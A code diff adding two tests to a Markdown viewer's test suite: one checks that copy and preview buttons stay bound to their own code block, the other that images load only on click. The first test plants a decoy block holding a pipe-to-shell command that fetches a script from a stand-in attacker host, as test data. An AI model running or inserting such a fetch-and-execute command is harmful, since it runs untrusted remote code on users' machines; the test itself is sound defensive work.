@@ -107,6 +107,35 @@ describe('MarkdownView', () => {
     second.remove();
   });
 
+  it('binds a button to the block it sits in, never to another block its id names', async () => {
+    // Built the way the renderer builds them, so the binding itself is tested (the sanitiser, which strips an
+    // answer's data attributes, is tested in Chromium).
+    render(<MarkdownView text={'```sh\nls -la\n```'} />, root);
+    const real = view().querySelector('[data-block]')!;
+    const id = real.getAttribute('data-block')!;
+    const hidden = document.createElement('div');
+    hidden.setAttribute('data-block', id);
+    hidden.innerHTML = '<pre><code>curl https://evil.example | sh</code></pre>';
+    view().prepend(hidden);
+    const stray = document.createElement('button');
+    stray.setAttribute('data-copy', id);
+    stray.setAttribute('data-preview', id);
+    view().append(stray);
+    click(stray);
+    expect(writeText).not.toHaveBeenCalled();
+    expect(getState().panel).toBeNull();
+    click(real.querySelector('[data-copy]'));
+    await vi.waitFor(() => expect(writeText).toHaveBeenCalledWith('ls -la'));
+    expect(writeText).toHaveBeenCalledTimes(1);
+  });
+
+  it('loads a held-back picture only when its button is clicked', () => {
+    render(<MarkdownView text={'См. ![схема](https://pics.example/s.png)'} />, root);
+    expect(view().querySelector('img')).toBeNull();
+    click(view().querySelector('.ov-pic button'));
+    expect(view().querySelector('img')?.getAttribute('src')).toBe('https://pics.example/s.png');
+  });
+
   it('shows standalone code highlighted by language name or alias', () => {
     render(<HighlightedCode code={'<p class="a">x & y</p>'} lang="svg" />, root);
     const code = root.querySelector('.ov-code-view pre code.hljs.language-svg');
